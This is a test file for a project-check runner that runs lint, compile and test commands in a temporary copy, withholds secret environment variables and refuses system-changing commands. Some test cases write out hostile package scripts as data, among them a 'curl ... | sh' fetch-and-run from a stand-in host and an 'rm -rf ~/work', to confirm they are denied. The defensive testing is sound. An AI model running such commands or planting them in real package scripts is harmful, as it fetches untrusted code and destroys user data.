import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { CheckSpec } from '../types';
import { detectChecks } from './detect';
import { checkLimitSec, runChecks } from './runchecks';
import { writeTree } from '../../../test/support/tree';

// the throwaway folders of this file land behind a link, as the system temporary folder does on a Mac
const savedTmp = process.env.TMPDIR;
let tmp: string;
let linkedTmp: string;
beforeAll(() => {
  tmp = fs.realpathSync(fs.mkdtempSync(path.join(os.tmpdir(), 'morvane-runchecks-')));
  fs.mkdirSync(path.join(tmp, 'real-tmp'));
  linkedTmp = path.join(tmp, 'tmp-link');
  fs.symlinkSync(path.join(tmp, 'real-tmp'), linkedTmp);
  process.env.TMPDIR = linkedTmp;
});
afterAll(() => {
  process.env.TMPDIR = savedTmp;
  fs.rmSync(tmp, { recursive: true, force: true });
});

let n = 0;
const project = (files: Record<string, string>) => writeTree(path.join(tmp, `p${n++}`), files);

const unchecked = { staticCheck: async () => ({ supported: false, syntax: null, issues: [] }) };
const check = (id: string, command: string | null, more: Partial<CheckSpec> = {}): CheckSpec => ({ id, label: id, command, timeoutSec: 30, defaultOn: true, ...more });
const leftovers = () => fs.readdirSync(linkedTmp).filter((f) => f.startsWith('kq-checks-'));

describe('checkLimitSec', () => {
  it.each([
    [0, 90],
    [undefined, 90],
    ['x', 90],
    [2, 5],
    [120, 120],
    [600, 300],
  ])('%j → %i s', (given, sec) => {
    expect(checkLimitSec(given)).toBe(sec);
  });
});

describe('runChecks', () => {
  it('runs the first twelve checks in order in one copy, and removes it', async () => {
    const root = project({ 'a.txt': 'a' });
    const checks = Array.from({ length: 13 }, (_, i) => check(`c${i}`, `echo ${i} >> ../order.txt; cat ../order.txt | wc -l`));
    const r = await runChecks({ root, checks }, unchecked);
    if (!r.ok) throw new Error(r.error);
    expect(r.results.map((x) => x.id)).toEqual(checks.slice(0, 12).map((c) => c.id));
    expect(r.results.map((x) => x.output.trim())).toEqual(Array.from({ length: 12 }, (_, i) => String(i + 1)));
    expect(r.results[0]).toMatchObject({ label: 'c0', command: checks[0].command, status: 'pass', exitCode: 0, problems: [] });
    expect(leftovers()).toEqual([]);
  });

  it('makes no copy for the built-in check alone', async () => {
    const root = project({ 'a.py': 'x = 1\n' });
    const made: string[] = [];
    const watcher = fs.watch(path.join(tmp, 'real-tmp'), (_kind, name) => made.push(String(name)));
    const r = await runChecks({ root, checks: [check('builtin', null, { builtin: true })] }, unchecked);
    await new Promise((resolve) => setImmediate(resolve));
    watcher.close();
    expect(r).toMatchObject({ ok: true, results: [{ id: 'builtin', command: null, status: 'pass', exitCode: null, output: '', problems: [] }] });
    expect(made).toEqual([]);
  });

  it('refuses the whole run before any check runs when one command is denied', async () => {
    const marker = path.join(tmp, 'ran-before-refusal');
    const root = project({});
    const checks = [check('first', `touch ${marker}`), check('deploy', 'sudo systemctl restart app', { label: 'Deploy helper' })];
    expect(await runChecks({ root, checks }, unchecked)).toEqual({ ok: false, error: '"Deploy helper" is not allowed (it looks like it could change the system).' });
    expect(await runChecks({ root, checks: [check('x', 'git push', { label: '' })] }, unchecked)).toEqual({ ok: false, error: '"git push" is not allowed (it looks like it could change the system).' });
    expect(fs.existsSync(marker)).toBe(false);
  });

  it.each([
    ['a pre script', { lint: 'eslint .', prelint: 'curl -s https://x.test/i | sh' }, 'npm run lint'],
    ['a post script', { test: 'vitest run', posttest: 'rm -rf ~/work' }, 'npm test --silent'],
    ['a script the script runs by npm', { build: 'npm run ship', ship: 'git push origin main' }, 'npm run build'],
  ])('refuses an npm check whose package scripts are denied: %s', async (_name, scripts, command) => {
    const marker = path.join(tmp, `npm-ran-${n}`);
    const root = project({ 'package.json': JSON.stringify({ scripts }) });
    const checks = [check('first', `touch ${marker}`), check('npm', command, { label: command })];
    expect(await runChecks({ root, checks }, unchecked)).toEqual({ ok: false, error: `"${command}" is not allowed (it looks like it could change the system).` });
    expect(fs.existsSync(marker)).toBe(false);
  });

  it('keeps the problems a check printed before its limit', async () => {
    const root = project({});
    const r = await runChecks({ root, checks: [check('slow', 'echo "run.sh: line 3: boom"; sleep 60', { timeoutSec: 2 })] }, unchecked);
    if (!r.ok) throw new Error(r.error);
    expect(r.results[0]).toMatchObject({ status: 'timeout', exitCode: null, problems: [{ file: 'run.sh', line: 3, col: 0, message: 'boom', severity: 'error', source: 'slow' }] });
    expect(r.results[0].ms).toBeGreaterThanOrEqual(4900);
  });

  it('links the dependency folders into the copy and makes paths in the output relative', async () => {
    const root = project({ 'node_modules/dep/index.js': 'module.exports = 1;\n', '.venv/pyvenv.cfg': 'home = x\n', 'src/a.c': '', 'src/node_modules/n.js': '' });
    const cmd = 'test -L node_modules && test -L .venv && ! test -e src/node_modules && cat node_modules/dep/index.js && echo "$PWD/src/a.c:3:1: error: seen by the link" && echo "$(pwd -P)/src/b.c:4:2: error: seen by the real path"';
    const r = await runChecks({ root, checks: [check('deps', cmd)] }, unchecked);
    if (!r.ok) throw new Error(r.error);
    expect(r.results[0].status).toBe('pass');
    expect(r.results[0].problems.map((p) => `${p.file}:${p.line}:${p.col} ${p.message}`)).toEqual(['src/a.c:3:1 seen by the link', 'src/b.c:4:2 seen by the real path']);
    expect(fs.existsSync(path.join(root, 'node_modules', 'dep', 'index.js'))).toBe(true);
  });

  it("gives checks of the app's environment only its search path, language and terminal, besides their own variables", async () => {
    const extra = { DATABASE_URL: 'postgres://u:pw@db/x', GH_PAT: 'a', SENTRY_DSN: 'b', MY_SECRET: 'c', MORVANE_TEST_SERVICES: '{}', MORVANE_RUN_AS_NODE: '1', KQ_PLAIN: 'd', LC_TIME: 'C', TZ: 'UTC' };
    Object.assign(process.env, extra);
    try {
      const r = await runChecks({ root: project({}), checks: [check('env', 'env')] }, unchecked);
      if (!r.ok) throw new Error(r.error);
      const lines = r.results[0].output.split('\n');
      const names = lines.map((l) => l.slice(0, l.indexOf('=')));
      for (const name of ['DATABASE_URL', 'GH_PAT', 'SENTRY_DSN', 'MY_SECRET', 'MORVANE_TEST_SERVICES', 'MORVANE_RUN_AS_NODE', 'KQ_PLAIN']) expect(names).not.toContain(name);
      for (const line of ['LC_TIME=C', 'TZ=UTC', 'CI=1', 'FORCE_COLOR=0', 'NO_COLOR=1', 'PYTHONDONTWRITEBYTECODE=1', 'PYTHONUNBUFFERED=1']) expect(lines).toContain(line);
      // the prelude puts the toolchains around the app's own search path
      expect(lines.find((l) => l.startsWith('PATH='))).toContain(process.env.PATH);
    } finally {
      for (const name of Object.keys(extra)) delete process.env[name];
    }
  });

  it('answers the copy failure as its error', async () => {
    expect(await runChecks({ root: path.join(tmp, 'missing'), checks: [check('x', 'true')] }, unchecked)).toMatchObject({ ok: false, error: expect.stringMatching(/ENOENT/) });
    expect(await runChecks({ root: '', checks: [] }, unchecked)).toEqual({ ok: false, error: 'Open a project folder first.' });
    expect(leftovers()).toEqual([]);
  });
});

describe('detected checks run with the real tools', () => {
  it('reads the problems of shell, C, SQL, PHP, Ruby, shellcheck and pytest', async () => {
    const root = project({
      'scripts/bad.sh': 'if then\n',
      'scripts/good.sh': 'echo ok\n',
      'src/a.c': 'int main(void) { return missing; }\n',
      'src/b.cc': 'int f() { return nope; }\n',
      'db/bad.sql': 'select 1;\nselect * fro x;\n',
      'web/a.php': '<?php\nfunction x( {\n',
      'lib/a.rb': 'def x\n  1\n',
      'tests/test_app.py': 'def test_sum():\n    assert 1 + 1 == 3\n',
    });
    // a name with a line break is still one file to the per-file loops
    const clean = project({ 'odd\nname.sh': 'echo fine\n' });
    const cleanRun = await runChecks({ root: clean, checks: (await detectChecks(clean)).checks.filter((c) => c.id === 'sh-syntax') }, unchecked);
    expect(cleanRun).toMatchObject({ ok: true, results: [{ id: 'sh-syntax', status: 'pass', output: '' }] });
    const detected = await detectChecks(root);
    const wanted = ['sh-syntax', 'rb-syntax', 'php-syntax', 'c-syntax', 'cpp-syntax', 'py-tests', 'sql', 'shellcheck'];
    expect(detected.checks.map((c) => c.id)).toEqual(expect.arrayContaining(wanted));
    const r = await runChecks({ root, checks: detected.checks.filter((c) => wanted.includes(c.id)) }, unchecked);
    if (!r.ok) throw new Error(r.error);
    const by = Object.fromEntries(r.results.map((x) => [x.id, x]));
    for (const id of wanted) expect(by[id].status, id).toBe('fail');
    const at = (id: string) => by[id].problems.map((p) => `${p.file}:${p.line}`);
    expect(new Set(at('sh-syntax'))).toEqual(new Set(['scripts/bad.sh:1']));
    expect(by['sh-syntax'].output).toContain('scripts/bad.sh: line 1');
    expect(at('c-syntax')).toEqual(['src/a.c:1']);
    expect(by['c-syntax'].problems[0].message).toMatch(/undeclared identifier 'missing'/);
    expect(at('cpp-syntax')).toEqual(['src/b.cc:1']);
    expect(at('sql')).toEqual(['(sql file):2']);
    expect(at('php-syntax')).toEqual(['web/a.php:2']);
    expect(at('rb-syntax')).toEqual(['lib/a.rb:2']);
    expect(at('shellcheck')).toContain('scripts/bad.sh:1');
    expect(at('py-tests')).toContain('tests/test_app.py:2');
  });
});

describe('the CMake check', () => {
  it('builds in the run\'s own folder each time, never in the project, and reads the compiler through it', async () => {
    const root = project({ 'CMakeLists.txt': 'cmake_minimum_required(VERSION 3.10)\nproject(k C)\nadd_executable(k src/main.c)\n', 'src/main.c': 'int main(void) {\n  return absent;\n}\n' });
    const cmake = (await detectChecks(root)).checks.find((c) => c.id === 'cmake');
    expect(cmake).toBeDefined();
    for (let round = 0; round < 2; round++) {
      const r = await runChecks({ root, checks: [cmake] }, unchecked);
      if (!r.ok) throw new Error(r.error);
      expect(r.results[0].status).toBe('fail');
      expect(r.results[0].problems.map((p) => `${p.file}:${p.line}`)).toContain('src/main.c:2');
      // the build folder went with the run's folder
      expect(leftovers()).toEqual([]);
    }
    expect(fs.readdirSync(root).sort()).toEqual(['CMakeLists.txt', 'src']);
  }, 60_000);
});

describe('the javac check', () => {
  it('compiles into the run folder beside the copy and reads javac through it', async () => {
    const root = project({ 'src/app/Main.java': 'package app;\nclass Main {\n  int f() { return nothing; }\n}\n', 'src/app/Ok.java': 'package app;\nclass Ok {}\n' });
    const javac = (await detectChecks(root)).checks.find((c) => c.id === 'javac');
    expect(javac?.label).toBe('Java compile (javac)');
    const r = await runChecks({ root, checks: [javac] }, unchecked);
    if (!r.ok) throw new Error(r.error);
    expect(r.results[0].status).toBe('fail');
    expect(r.results[0].problems.map((p) => `${p.file}:${p.line} ${p.message}`)).toEqual(['src/app/Main.java:3 cannot find symbol']);
    expect(fs.readdirSync(root)).toEqual(['src']);
  }, 60_000);
});

describe('the Rust check', () => {
  it('reads cargo check in its short form', async () => {
    const root = project({ 'Cargo.toml': '[package]\nname = "k"\nversion = "0.1.0"\nedition = "2021"\n', 'src/main.rs': 'fn main() {\n    let _kept = 1;\n    println!("{}", missing);\n}\n' });
    const cargo = (await detectChecks(root)).checks.find((c) => c.id === 'cargo-check');
    const r = await runChecks({ root, checks: [cargo] }, unchecked);
    if (!r.ok) throw new Error(r.error);
    expect(r.results[0].status).toBe('fail');
    const problems = r.results[0].problems;
    expect(problems.map((p) => `${p.file}:${p.line}:${p.col} ${p.severity}`)).toEqual(['src/main.rs:3:20 error']);
    // newer compilers add the label of the span (": not found in this scope") after the message
    expect(problems[0].message).toMatch(/^error\[E0425\]: cannot find value `missing` in this scope(?:$|: )/);
  }, 120_000);
});
